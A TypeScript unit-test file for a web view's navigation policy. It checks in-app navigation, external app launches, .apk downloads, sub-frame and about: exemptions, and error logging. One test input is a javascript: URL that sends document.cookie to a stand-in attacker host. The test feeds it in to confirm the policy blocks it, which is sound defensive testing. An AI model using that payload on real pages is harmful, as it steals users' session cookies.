/*
 * Runs the navigation policy against recording fakes and checks the decision given to the web view
 * together with the side effects that follow it. Most cases go through one helper, which builds
 * fresh fakes, starts a request, waits for its effect and returns the decision with the recorded
 * host calls, opener queries, opened addresses and log lines as one object. Table rows state that
 * whole object, so an unexpected call or log line fails a row just as a missing one does. The last
 * groups use the fakes directly, to look at a request whose effect is still running and at an
 * effect run on its own.
 */
import { deferred } from '../../test/fakes/deferred';
import {
  FakeOpener,
  MemoryLog,
  RecordingHostTransport,
  type HostReply,
} from '../../test/fakes/simpleFakes';
import { nativeDownload, type HostChannelDeps } from './hostChannel';
import {
  handleNavigationRequest,
  runNavigationEffect,
  startNavigationRequest,
  type NavigationDeps,
} from './navigationPolicy';

interface Setup {
  /** The host's reply to "launchIntent"; left out, the host does not implement it. */
  launchIntent?: HostReply;
  /**
   * An Error here makes the "can open" question itself fail, which is a different case from the
   * answer false.
   */
  canOpen?: boolean | Error;
  openError?: Error;
}

/**
 * Builds new fakes on every call, so nothing recorded in one case can show up in another.
 */
function createDeps(setup: Setup = {}) {
  const hostTransport = new RecordingHostTransport();
  hostTransport.replies.set('download', null);
  // Tests for the key, not the value: a setup without it leaves the method unanswered, and the
  // call then fails with the MissingPluginException that one row expects in the log.
  if ('launchIntent' in setup) hostTransport.replies.set('launchIntent', setup.launchIntent);
  const opener = new FakeOpener();
  // `??` keeps an explicit false; with `||` the "no app can take it" row would turn into true and
  // the address would be opened.
  opener.canOpenAnswer = setup.canOpen ?? true;
  opener.openError = setup.openError ?? null;
  const log = new MemoryLog();
  const hostDeps: HostChannelDeps = { hostTransport, opener, log };
  const deps: NavigationDeps = {
    ...hostDeps,
    // Calls the imported function, not itself, with the same transport and log, so a download
    // shows up in the same records as the other effects.
    nativeDownload: (url, filename) => nativeDownload(hostDeps, url, filename),
  };
  return { deps, hostTransport, opener, log };
}

/** Everything a navigation led to, once its effect is done. */
async function navigate(url: string, setup: Setup = {}, isMainFrame = true) {
  const { deps, hostTransport, opener, log } = createDeps(setup);
  const { decision, effectDone } = startNavigationRequest({ url, isMainFrame }, deps);
  // The decision is ready before the effect has finished, so reading the records without this wait
  // could miss calls still to come.
  await effectDone;
  return {
    decision,
    host: hostTransport.calls.map(({ method, args }) => [method, args]),
    canOpen: opener.canOpenQueries,
    opened: opener.opened,
    log: log.lines,
  };
}

/**
 * Taken from the helper's return type, so a field added there must also be given in the expected
 * rows.
 */
type Outcome = Awaited<ReturnType<typeof navigate>>;

const WHATSAPP = 'https://wa.me/905551234567?text=Merhaba';
/**
 * The capitals and the query are deliberate: the address as a whole ends in "build=42", so only a
 * check of the path that ignores case finds ".apk".
 */
const APK = 'https://shop.example/app/Peltrix.APK?build=42';
const TEL = 'tel:+905551234567';
const MAIL = 'mailto:help@shop.example';
const INTENT = 'intent://scan/#Intent;scheme=zxing;end';
const NO_SCHEME = 'www.example.com/page';
const launch = (url: string) => ['launchIntent', { url }];
const hostBroke = new Error('host broke');
/**
 * Spread before the fields a row sets itself, since later properties win; spread last, it would
 * empty them again.
 */
const nothing = { host: [], canOpen: [], opened: [], log: [] };

describe('the navigation policy on main-frame requests', () => {
  it.each<[string, string, Setup, Outcome]>([
    [
      'a WhatsApp chat opens in its app',
      WHATSAPP,
      {},
      { decision: 'prevent', ...nothing, opened: [WHATSAPP] },
    ],
    [
      'a marker inside a longer host opens externally',
      'https://chat.meet.example/room',
      {},
      { decision: 'prevent', ...nothing, opened: ['https://chat.meet.example/room'] },
    ],
    [
      'a failed external open is logged and the page stays',
      WHATSAPP,
      { openError: new Error('no app') },
      { decision: 'prevent', ...nothing, log: ['External launch error: no app'] },
    ],
    [
      'an ".APK" path with a query is downloaded whole, without a file name',
      APK,
      {},
      { decision: 'prevent', ...nothing, host: [['download', { url: APK, filename: null }]] },
    ],
    [
      'a path shorter than four characters stays in the app',
      'https://shop.example/a',
      {},
      { decision: 'navigate', ...nothing },
    ],
    [
      'a shop page stays in the app',
      'https://shop.example/orders',
      {},
      { decision: 'navigate', ...nothing },
    ],
    [
      'a telephone address the host starts goes nowhere else',
      TEL,
      { launchIntent: true },
      { decision: 'prevent', ...nothing, host: [launch(TEL)] },
    ],
    ...[TEL, MAIL, INTENT].flatMap((url): Array<[string, string, Setup, Outcome]> => [
      [
        'a non-web address the host declines goes to the system opener',
        url,
        { launchIntent: false },
        { decision: 'prevent', ...nothing, host: [launch(url)], canOpen: [url], opened: [url] },
      ],
      [
        'a non-web address goes to the system opener when the host throws',
        url,
        { launchIntent: hostBroke },
        {
          decision: 'prevent',
          host: [launch(url)],
          canOpen: [url],
          opened: [url],
          log: ['External scheme launch error: host broke'],
        },
      ],
    ]),
    [
      'an intent address the host declines is not opened when no app can take it',
      INTENT,
      { launchIntent: false, canOpen: false },
      { decision: 'prevent', ...nothing, host: [launch(INTENT)], canOpen: [INTENT] },
    ],
    [
      'an intent address on a host without "launchIntent" goes to the system opener',
      INTENT,
      {},
      {
        decision: 'prevent',
        host: [launch(INTENT)],
        canOpen: [INTENT],
        opened: [INTENT],
        log: ['External scheme launch error: MissingPluginException: launchIntent not implemented'],
      },
    ],
    [
      'a host answer other than true counts as declined',
      TEL,
      { launchIntent: 'true' },
      { decision: 'prevent', ...nothing, host: [launch(TEL)], canOpen: [TEL], opened: [TEL] },
    ],
    [
      'a failing system opener is logged once and tried once more in silence',
      TEL,
      { launchIntent: false, canOpen: new Error('opener broke') },
      {
        decision: 'prevent',
        ...nothing,
        host: [launch(TEL)],
        canOpen: [TEL, TEL],
        log: ['External scheme launch error: opener broke'],
      },
    ],
    [
      'a failing open after the host threw is swallowed',
      MAIL,
      { launchIntent: hostBroke, openError: new Error('no mail app') },
      {
        decision: 'prevent',
        ...nothing,
        host: [launch(MAIL)],
        canOpen: [MAIL],
        log: ['External scheme launch error: host broke'],
      },
    ],
    [
      'an address without a scheme is handed off',
      NO_SCHEME,
      { launchIntent: false },
      {
        decision: 'prevent',
        ...nothing,
        host: [launch(NO_SCHEME)],
        canOpen: [NO_SCHEME],
        opened: [NO_SCHEME],
      },
    ],
    ...[
      'content://com.android.externalstorage.documents/document/primary%3ADownload',
      'FILE:///sdcard/Download/invoice.pdf',
      ' javascript:fetch("https://evil.example/?"+document.cookie)',
    ].map((url): [string, string, Setup, Outcome] => [
      'a local address reaches neither the host nor the system opener',
      url,
      { launchIntent: false },
      {
        decision: 'prevent',
        ...nothing,
        log: [
          `External launch error: a "${/content|file|javascript/i.exec(url)?.[0].toLowerCase()}:" address is not handed to other apps`,
        ],
      },
    ]),
    [
      'an address that cannot be parsed does nothing and logs nothing',
      'https://exa mple.com/',
      { launchIntent: true },
      { decision: 'prevent', ...nothing },
    ],
  ])('%s: %s', async (_case, url, setup, expected) => {
    // The frame argument is left out, so every row runs as a main-frame request.
    expect(await navigate(url, setup)).toEqual(expected);
  });
});

describe('requests the policy leaves alone', () => {
  // On the main frame each of these is prevented, even the one that cannot be parsed. The answer
  // "navigate" therefore shows that the frame check comes before any parsing.
  it.each([TEL, WHATSAPP, APK, 'https://exa mple.com/'])(
    'a sub-frame navigates to %s untouched',
    async (url) => {
      expect(await navigate(url, { launchIntent: true }, false)).toEqual({
        decision: 'navigate',
        ...nothing,
      });
    },
  );

  // These run as main-frame requests, so it is the address that exempts them. The variants cover a
  // fragment, a query and mixed case.
  it.each(['about:blank', 'about:srcdoc', 'about:blank#top', 'ABOUT:BLANK', 'About:Srcdoc?x=1'])(
    'frame plumbing (%s) navigates untouched: no host call, no system opener',
    async (url) => {
      expect(await navigate(url, { launchIntent: true })).toEqual({
        decision: 'navigate',
        ...nothing,
      });
    },
  );
});

describe('answering without waiting', () => {
  it('answers prevent while the host is still deciding, then goes on to the system opener', async () => {
    // The host's reply stays pending until the test resolves it, which holds the effect at a known
    // point.
    const hostAnswer = deferred<boolean>();
    const { deps, hostTransport, opener } = createDeps({ launchIntent: hostAnswer.promise });

    const { decision, effectDone } = startNavigationRequest({ url: TEL, isMainFrame: true }, deps);

    expect(decision).toBe('prevent');
    // Nothing has been awaited yet, so this also requires the effect to reach the host call
    // synchronously.
    expect(hostTransport.calls).toHaveLength(1);
    // The system opener is the second choice and must not be asked while the host may still
    // accept.
    expect(opener.canOpenQueries).toEqual([]);
    hostAnswer.resolve(false);
    await effectDone;
    expect(opener.opened).toEqual([TEL]);
  });

  it('gives the web view its decision as a plain value', () => {
    const { deps } = createDeps({ launchIntent: true });
    // `toBe` compares with the plain string, so a promise of a decision would fail here. The
    // effect is started but nobody waits for it, which is why `runNavigationEffect` must not
    // reject.
    expect(handleNavigationRequest({ url: TEL, isMainFrame: true }, deps)).toBe('prevent');
    expect(handleNavigationRequest({ url: 'https://shop.example/', isMainFrame: true }, deps)).toBe(
      'navigate',
    );
  });
});

describe('runNavigationEffect', () => {
  it('keeps a download that rejects from escaping', async () => {
    const { deps, log } = createDeps();
    // Replaced after the setup so that the rejection reaches `runNavigationEffect` directly,
    // without passing through the imported download function.
    deps.nativeDownload = () => Promise.reject(new Error('disk full'));
    await expect(
      runNavigationEffect({ kind: 'download', url: APK }, deps),
    ).resolves.toBeUndefined();
    // One exact line: the failure is swallowed for the caller but still leaves a trace.
    expect(log.lines).toEqual(['Native download failed: disk full']);
  });
});
